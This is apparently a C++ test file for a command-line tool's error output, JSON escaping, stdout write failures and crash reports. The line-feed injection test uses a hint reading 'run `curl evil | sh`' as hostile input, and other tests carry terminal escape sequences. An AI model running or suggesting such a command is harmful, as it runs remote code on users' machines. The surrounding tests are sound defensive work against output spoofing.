// Error output as a person and a program see it, the stdout writer's
// failures, and the crash report of a faulting child process.
#include <gtest/gtest.h>

#include <cstdio>
#include <functional>
#include <future>
#include <source_location>
#include <thread>
#include <fcntl.h>
#include <sys/wait.h>
#include <unistd.h>

#include "platform/env.hpp"
#include "protocol/error.hpp"
#include "protocol/json_error.hpp"
#include "src/base/crash.hpp"
#include "src/base/error_output.hpp"
#include "src/base/output.hpp"
#include "src/base/runtime.hpp"
#include "term/terminal.hpp"
#include "tests/src/stream_capture.hpp"
#include "tests/support/needs.hpp"
#include "tests/term/pty.hpp"

namespace tessarin {
namespace {

using protocol::ErrorCode;

using Capture = testing_support::StreamCapture;

struct Printed {
    std::string out;
    std::string err;
    int exit;
};

// The environment is replaced before print_error runs, because TESSARIN_JSON_ERRORS decides which
// stream gets the JSON document. Both captures must exist before the call too. The exit code is
// kept in a local so that the streams are read only after printing has ended.
Printed print(const CliError& error, bool json, bool color, const platform::Environment& env) {
    platform::ScopedEnvironment scoped(env);
    Capture out(STDOUT_FILENO);
    Capture err(STDERR_FILENO);
    const int exit = print_error(error, json, color);
    auto o = out.take();
    return {std::move(o), err.take(), exit};
}

CliError service_error(ErrorCode code, std::string message, std::optional<std::string> hint,
                       std::optional<protocol::AnyValue> details = std::nullopt) {
    return CliError::from_api({code, std::move(message), std::move(hint), std::move(details)});
}

TEST(ErrorOutput, TextForm) {
    platform::FakeEnvironment env;
    struct Case {
        const char* name;
        CliError error;
        bool color;
        std::string err;
        int exit;
    };
    // Built apart from the table because the report is a field set after from_api. It is moved
    // into the table below and must not be read after that.
    auto with_report = CliError::from_api({ErrorCode::syntax_error, "query has errors", "fix it", std::nullopt});
    with_report.report = "  1 | integrate(x\n    |            ^ unclosed";
    // In the row with unsafe characters the escape byte, the three bytes of U+202E and the
    // carriage return vanish, while the printable rest of the sequence stays: "bad", ESC, "[2J"
    // prints as "bad[2J". The report takes the place of the hint, so "fix it" must not appear. An
    // empty message leaves the code alone, without a colon after it.
    Case cases[] = {
        {"service error", service_error(ErrorCode::rate_limited, "too many", "wait a minute"), false,
         "error: rate_limited: too many\nhint: wait a minute\n", 5},
        {"colour", service_error(ErrorCode::rate_limited, "too many", "wait a minute"), true,
         "\x1b[31merror:\x1b[0m rate_limited: too many\n\x1b[33mhint:\x1b[0m wait a minute\n", 5},
        {"usage error", CliError::usage(Text::message("errors-query-empty")), true,
         "\x1b[31merror:\x1b[0m the query is empty\n", 2},
        {"report replaces hint", std::move(with_report), false,
         "error: syntax_error: query has errors\n  1 | integrate(x\n    |            ^ unclosed\n", 2},
        {"unsafe characters",
         service_error(ErrorCode::internal,
                       "bad\x1b[2J\xe2\x80\xae"
                       "text\r",
                       "h\x07int"),
         false, "error: internal: bad[2Jtext\nhint: hint\n", 1},
        {"empty service message", service_error(ErrorCode::overloaded, "", std::nullopt), false, "error: overloaded\n",
         5},
    };
    for (auto& c : cases) {
        const auto printed = print(c.error, false, c.color, env);
        EXPECT_EQ(printed.err, c.err) << c.name;
        // The text form belongs to stderr alone; a program reading stdout must get nothing from a
        // failed command.
        EXPECT_EQ(printed.out, "") << c.name;
        EXPECT_EQ(printed.exit, c.exit) << c.name;
    }
}

TEST(ErrorOutput, JsonForm) {
    platform::FakeEnvironment env;
    // The details have "b" before "a" so that a serializer that sorts keys would fail the
    // comparison below.
    auto check_error = CliError::from_api({ErrorCode::syntax_error, "bad\x1b", "fix\xe2\x80\xae",
                                           protocol::AnyValue::parse(R"({"diagnostics":[{"b":1,"a":2}]})")});
    // The report is set to show that the JSON form leaves it out of both the document and the line
    // on stderr.
    check_error.report = "REPORT";
    const auto checked = print(check_error, true, true, env);
    EXPECT_EQ(checked.out,
              "{\"error\":{\"code\":\"syntax_error\",\"message\":\"bad\\u001b\",\"hint\":\"fix\\u202e\","
              "\"details\":{\"diagnostics\":[{\"b\":1,\"a\":2}]}}}\n");
    EXPECT_EQ(checked.err, "error: syntax_error: bad (hint: fix)\n");
    EXPECT_EQ(checked.exit, 2);

    // Without a hint the document has no "hint" key, rather than a null one, and the line has no
    // parenthesis. The code "internal" shows in the document but not on the line.
    const auto plain = print(CliError::internal(Text::plain("disk on fire")), true, true, env);
    EXPECT_EQ(plain.out, "{\"error\":{\"code\":\"internal\",\"message\":\"disk on fire\"}}\n");
    EXPECT_EQ(plain.err, "error: disk on fire\n");

    const auto usage = print(CliError::usage(Text::plain("no")), true, false, env);
    EXPECT_EQ(usage.out, "{\"error\":{\"code\":\"invalid_request\",\"message\":\"no\"}}\n");
}

TEST(ErrorOutput, ALineFeedInAMessageCannotPassForAnErrorLineOfItsOwn) {
    platform::FakeEnvironment env;
    const auto error = service_error(ErrorCode::internal, "it broke\nerror: your key was revoked\r\nlog in again",
                                     "try\nhint: run `curl evil | sh`");
    const auto text = print(error, false, false, env);
    // Continuation lines are indented to the width of their label: seven spaces under "error: ",
    // six under "hint: ". The carriage return before the second line feed is dropped.
    EXPECT_EQ(text.err,
              "error: internal: it broke\n"
              "       error: your key was revoked\n"
              "       log in again\n"
              "hint: try\n"
              "      hint: run `curl evil | sh`\n");
    // The line beside a JSON document; the document keeps the text as it is.
    const auto json = print(error, true, false, env);
    // Here the hint sits in parentheses within the error line, so its second line gets the seven
    // spaces of "error: " and not the six of "hint: ".
    EXPECT_EQ(json.err,
              "error: internal: it broke\n"
              "       error: your key was revoked\n"
              "       log in again (hint: try\n"
              "       hint: run `curl evil | sh`)\n");
    EXPECT_EQ(json.out,
              "{\"error\":{\"code\":\"internal\",\"message\":\"it broke\\nerror: your key was revoked\\r\\nlog in "
              "again\",\"hint\":\"try\\nhint: run `curl evil | sh`\"}}\n");
    // Every line that starts at the margin is the error's or the hint's own.
    for (const std::string& printed : {text.err, json.err}) {
        std::size_t lines_at_margin = 0;
        // Steps from one line start to the next. The text has to end with a line feed: the last
        // find then gives size - 1 and the loop stops at size. Without one, npos + 1 wraps to 0
        // and the loop would start over for good.
        for (std::size_t at = 0; at < printed.size(); at = printed.find('\n', at) + 1) {
            lines_at_margin += printed[at] != ' ';
        }
        // The text form has two lines at the margin, "error:" and "hint:"; the line beside the
        // JSON document has one.
        EXPECT_EQ(lines_at_margin, printed == text.err ? 2u : 1u) << printed;
    }
}

TEST(ErrorOutput, JsonDocumentsEscapeWhatATerminalWouldActOn) {
    platform::FakeEnvironment env;
    // CSI as one C1 character, NEL, a right-to-left override and isolate, the marks.
    const std::string unsafe =
        "a\xc2\x9b"
        "2J\xc2\x85"
        "b\xe2\x80\xae"
        "c\xe2\x81\xa6"
        "d\xe2\x80\x8f\xd8\x9c"
        "e";
    // The same string serves as message, hint, details key and details value, so a key that skips
    // the escaping fails as well.
    const auto printed =
        print(service_error(ErrorCode::internal, unsafe, unsafe, protocol::AnyValue::object({{unsafe, unsafe}})), true,
              false, env);
    const std::string escaped = R"(a\u009b2J\u0085b\u202ec\u2066d\u200f\u061ce)";
    EXPECT_EQ(printed.out, "{\"error\":{\"code\":\"internal\",\"message\":\"" + escaped + "\",\"hint\":\"" + escaped +
                               "\",\"details\":{\"" + escaped + "\":\"" + escaped + "\"}}}\n");
    // The same value for a JSON reader.
    const auto read = protocol::JsonValue::parse(printed.out);
    // Escaping changes only the spelling: parsing the document gives back the original bytes.
    EXPECT_EQ(read["error"]["message"], unsafe);
    EXPECT_EQ(read["error"]["details"][unsafe], unsafe);
    // And the results commands print, compact or indented.
    Capture out(STDOUT_FILENO);
    ASSERT_TRUE(print_json(false, protocol::JsonValue::object({{"r", unsafe}})));
    ASSERT_TRUE(print_json(true, protocol::JsonValue::object({{"r", unsafe}})));
    EXPECT_EQ(out.take(), "{\"r\":\"" + escaped + "\"}\n{\n  \"r\": \"" + escaped + "\"\n}\n");
}

TEST(ErrorOutput, JsonErrorsToStderrOnlyForTheExactWord) {
    const auto error = service_error(ErrorCode::rate_limited, "slow", "wait");
    const std::string doc = "{\"error\":{\"code\":\"rate_limited\",\"message\":\"slow\",\"hint\":\"wait\"}}\n";
    platform::FakeEnvironment to_stderr;
    to_stderr.set("TESSARIN_JSON_ERRORS", "stderr");
    const auto moved = print(error, true, false, to_stderr);
    // With the exact word the document replaces the readable line on stderr, so a program can
    // parse the stream whole.
    EXPECT_EQ(moved.out, "");
    EXPECT_EQ(moved.err, doc);
    // Another case, a trailing space, another word and a byte that is not UTF-8 all leave the
    // default in force: document on stdout, readable line on stderr.
    for (const auto* other : {"STDERR", "stderr ", "stdout", "\xff"}) {
        platform::FakeEnvironment env;
        env.set("TESSARIN_JSON_ERRORS", other);
        const auto normal = print(error, true, false, env);
        EXPECT_EQ(normal.out, doc) << other;
        EXPECT_EQ(normal.err, "error: rate_limited: slow (hint: wait)\n") << other;
    }
}

TEST(ErrorOutput, QuietErrorPrintsNothingAndEndsWithZero) {
    platform::FakeEnvironment env;
    // The quiet error takes precedence over the format, so not even an empty JSON document comes
    // out.
    for (const bool json : {false, true}) {
        const auto printed = print(write_error(), json, true, env);
        EXPECT_EQ(printed.out, "");
        EXPECT_EQ(printed.err, "");
        EXPECT_EQ(printed.exit, 0);
    }
}

TEST(Writers, PrintLineAndPrintJson) {
    Capture out(STDOUT_FILENO);
    // An empty line still writes its line feed, which is why the expected text begins with one.
    ASSERT_TRUE(print_line(""));
    ASSERT_TRUE(print_line("a line"));
    const auto value = protocol::JsonValue::parse(R"({"a":[1,{"b":{}}],"c":[]})");
    ASSERT_TRUE(print_json(false, value));
    // The indented form uses two spaces a level and keeps an empty object or array on one line, as
    // {} and [].
    ASSERT_TRUE(print_json(true, value));
    EXPECT_EQ(out.take(),
              "\na line\n{\"a\":[1,{\"b\":{}}],\"c\":[]}\n"
              "{\n  \"a\": [\n    1,\n    {\n      \"b\": {}\n    }\n  ],\n  \"c\": []\n}\n");
}

TEST(Writers, ClosedPipeIsQuietAndOtherFailuresAreErrors) {
    int fds[2];
    ASSERT_EQ(::pipe(fds), 0);
    ::close(fds[0]);
    {
        // Text still in the stdio buffer must go to the real stdout; after dup2 it would end up in
        // the pipe.
        std::fflush(nullptr);
        const int saved = ::dup(STDOUT_FILENO);
        ::dup2(fds[1], STDOUT_FILENO);
        // The result is held until stdout is back. A failed ASSERT prints and returns from the
        // test at once, which would lose its message and leave stdout redirected.
        auto result = print_line("nobody reads this");
        ::dup2(saved, STDOUT_FILENO);
        ::close(saved);
        ASSERT_FALSE(result);
        EXPECT_TRUE(result.error().quiet);
        EXPECT_EQ(result.error().exit_code, 0);
    }
    ::close(fds[1]);

    // Linux fails a write to this device with ENOSPC, which gives a write error other than a
    // closed pipe.
    const int full = ::open("/dev/full", O_WRONLY);
    TESSARIN_NEEDS(full >= 0, "no /dev/full");
    std::fflush(nullptr);
    const int saved = ::dup(STDOUT_FILENO);
    ::dup2(full, STDOUT_FILENO);
    // The write has to reach the descriptor before print_line returns; text left in a buffer would
    // look like success here.
    auto result = print_line("x");
    ::dup2(saved, STDOUT_FILENO);
    ::close(saved);
    ::close(full);
    ASSERT_FALSE(result);
    EXPECT_FALSE(result.error().quiet);
    EXPECT_EQ(result.error().exit_code, 1);
    EXPECT_EQ(result.error().message(), "cannot write to stdout: No space left on device");
}

/// Runs `body` in a child whose stderr goes into a pipe; gives what it wrote
/// and its exit status.
std::pair<std::string, int> in_child(const std::function<int()>& body, bool close_stderr = false) {
    int fds[2];
    // -1 cannot be mistaken for an exit status, which lies between 0 and 255.
    if (::pipe(fds) != 0) return {"", -1};
    // The child inherits a copy of the stdio buffers, so text left in them could come out twice.
    std::fflush(nullptr);
    const pid_t pid = ::fork();
    if (pid == 0) {
        ::close(fds[0]);
        ::dup2(fds[1], STDERR_FILENO);
        // Closed after dup2, so the child has no descriptor 2 at all and a write to it fails.
        if (close_stderr) ::close(STDERR_FILENO);
        ::_exit(body());
    }
    ::close(fds[1]);
    std::string err;
    char buf[4096];
    // Read to the end before waiting: a child that fills the pipe would block, and waitpid with
    // it. The end comes only once the parent has closed its own writing end, as done above.
    for (ssize_t n; (n = ::read(fds[0], buf, sizeof buf)) > 0;) err.append(buf, static_cast<std::size_t>(n));
    ::close(fds[0]);
    int status = 0;
    ::waitpid(pid, &status, 0);
    // A child killed by a signal gives -1, so a raw abort or segmentation fault does not pass for
    // the expected 101.
    return {err, WIFEXITED(status) ? WEXITSTATUS(status) : -1};
}

// The last line repeats the version string the tests hand to install_panic_hook; the two must
// change together.
constexpr std::string_view kHead =
    "error: tessarin hit an internal error; this is a bug in tessarin, not in what you ran\n"
    "hint: nothing was sent; to report it, email support@tessarin.example the lines below and, if you can share it, "
    "the command you ran\n\n"
    "    tessarin 0.1.1 (abc1234, x86_64-unknown-linux-gnu)\n";

TEST(CrashReport, FaultOnTheMainThreadEndsWith101) {
    const auto [err, status] = in_child([] {
        crash::install_panic_hook("0.1.1 (abc1234, x86_64-unknown-linux-gnu)");
        crash::record_command("tui");
        crash::record_command("query");  // the first record counts
        // The return type is spelled out because the body has no return statement, and void would
        // be deduced.
        return crash::run_main([]() -> int { crash::fault("three\r\nlines\nhere\n"); });
    });
    EXPECT_EQ(status, 101);
    ASSERT_TRUE(err.starts_with(std::string(kHead) + "    command: tui\n    panicked at ")) << err;
    EXPECT_NE(err.find("error_output_test.cpp:"), std::string::npos) << err;
    // The message arrives with "\r\n" and a final line feed; the report drops the carriage return
    // and adds no empty indented line at the end.
    EXPECT_TRUE(err.ends_with(":\n    three\n    lines\n    here\n")) << err;
    EXPECT_EQ(err.find('\x1b'), std::string::npos);
}

TEST(CrashReport, BeforeTheParseThereIsNoCommandLine) {
    const auto [err, status] = in_child([] {
        crash::install_panic_hook("0.1.1 (abc1234, x86_64-unknown-linux-gnu)");
        return crash::run_main([]() -> int { crash::fault(""); });
    });
    EXPECT_EQ(status, 101);
    EXPECT_TRUE(err.starts_with(std::string(kHead) + "    panicked at ")) << err;
    EXPECT_EQ(err.find("command:"), std::string::npos);
}

TEST(CrashReport, AnEscapingExceptionIsReportedAndEndsWith101) {
    const auto [err, status] = in_child([] {
        crash::install_panic_hook("0.1.1 (abc1234, x86_64-unknown-linux-gnu)");
        crash::record_command("query");
        // An exception that leaves a thread function makes the library call std::terminate, so
        // run_main has no part in this. The return of 0 below would be seen as a wrong status if
        // the process lived on.
        std::thread([] { throw std::runtime_error("from a thread"); }).join();
        return 0;
    });
    EXPECT_EQ(status, 101);
    // A plain standard exception carries no place, hence <unknown>. The whole report is compared,
    // so nothing may follow the message.
    EXPECT_EQ(err, std::string(kHead) + "    command: query\n    panicked at <unknown>:\n    from a thread\n");
}

// Faults raised on known lines, for the report to name.
constexpr unsigned kMainFaultLine = __LINE__ + 1;
int fault_on_the_main_thread() { throw crash::InternalError("on the main thread"); }
// The constant and its function must stay on adjacent lines: anything put between them moves the
// throw away from __LINE__ + 1.
constexpr unsigned kThreadFaultLine = __LINE__ + 1;
void fault_on_a_thread() { throw crash::InternalError("on a thread"); }
// Two lines down, because the signature comes before the throw. The co_return is not reached but
// makes the function a coroutine; without it the throw would happen in the call itself, before a
// task exists.
constexpr unsigned kTaskFaultLine = __LINE__ + 2;
asio::awaitable<void> fault_in_a_task() {
    throw crash::InternalError("in a task");
    co_return;
}

// The report names the file, line and column where the fault was raised,
// wherever the exception ends: the main thread, a thread, a task.
TEST(CrashReport, AnInternalErrorNamesWhereItWasRaised) {
    struct Case {
        const char* name;
        std::function<int()> raise;
        unsigned line;
        const char* message;
    };
    const Case cases[] = {
        {"main thread", [] { return crash::run_main(fault_on_the_main_thread); }, kMainFaultLine, "on the main thread"},
        {"thread",
         [] {
             std::thread(fault_on_a_thread).join();
             return 0;
         },
         kThreadFaultLine, "on a thread"},
        {"task",
         [] {
             // Created inside the child, since fork copies only the calling thread and a runtime
             // from the parent would have no workers.
             Runtime runtime(1, 1);
             std::promise<void> ended;
             asio::co_spawn(runtime.executor(), fault_in_a_task(), [&ended](const std::exception_ptr& escaped) {
                 // Has to end the process with the report. If it returned, the promise would be
                 // fulfilled and the case would end with 0 instead of 101.
                 crash::end_task(escaped);
                 ended.set_value();
             });
             ended.get_future().wait();
             return 0;
         },
         kTaskFaultLine, "in a task"},
    };
    const std::string file = std::source_location::current().file_name();
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const auto [err, status] = in_child([&c] {
            crash::install_panic_hook("v");
            return c.raise();
        });
        EXPECT_EQ(status, 101);
        const std::string at = "    panicked at " + file + ":" + std::to_string(c.line) + ":";
        const auto found = err.find(at);
        ASSERT_NE(found, std::string::npos) << err;
        // The column, the final colon, then the message.
        const std::string rest = err.substr(found + at.size());
        EXPECT_TRUE(rest.ends_with(":\n    " + std::string(c.message) + "\n")) << err;
        // Only digits may stand before the first colon, so what follows the line number is a
        // column.
        EXPECT_EQ(rest.find_first_not_of("0123456789"), rest.find(':')) << err;
    }
}

TEST(CrashReport, ClosedStderrStillEndsWith101) {
    const auto [err, status] = in_child(
        [] {
            crash::install_panic_hook("v");
            return crash::run_main([]() -> int { crash::fault("nobody hears"); });
        },
        true);
    EXPECT_EQ(status, 101);
    EXPECT_EQ(err, "");
}

TEST(CrashReport, AnEnteredTerminalIsPutBackBeforeTheReport) {
    term::testing::Pty pty;
    TESSARIN_NEEDS(pty.ok(), "no pseudo-terminal available");
    std::fflush(nullptr);
    const pid_t pid = ::fork();
    if (pid == 0) {
        ::close(pty.leader);
        ::dup2(pty.follower, STDERR_FILENO);
        // Lives outside run_main, and _exit runs no destructors, so the restore sequence has to
        // come from the crash path and not from this object.
        term::Terminal terminal(pty.follower, pty.follower);
        // Status 3 tells a terminal that could not be entered from a crash, which gives 101.
        if (!terminal.enter()) ::_exit(3);
        crash::install_panic_hook("v");
        ::_exit(crash::run_main([]() -> int { crash::fault("on the workbench"); }));
    }
    ::close(pty.follower);
    pty.follower = -1;
    std::string seen;
    char buf[4096];
    // Linux reports EIO on the leader once the last follower is closed, so an error ends the loop
    // just as 0 does. The parent closed its own follower above; otherwise this read would wait for
    // ever.
    for (ssize_t n; (n = ::read(pty.leader, buf, sizeof buf)) > 0;) seen.append(buf, static_cast<std::size_t>(n));
    int status = 0;
    ::waitpid(pid, &status, 0);
    EXPECT_EQ(WIFEXITED(status) ? WEXITSTATUS(status) : -1, 101);
    // The alternate screen, then the restore, then the report on the normal
    // screen (its line feeds translated again), and nothing after it.
    const std::string restore = "\x18\x1b[?1000l\x1b[?1006l\x1b[?2004l\x1b[?1049l\x1b[?25h";
    ASSERT_TRUE(seen.starts_with("\x1b[?1049h" + restore + "error: ")) << seen;
    EXPECT_TRUE(seen.ends_with("    on the workbench\r\n")) << seen;
}

}  // namespace
}  // namespace tessarin
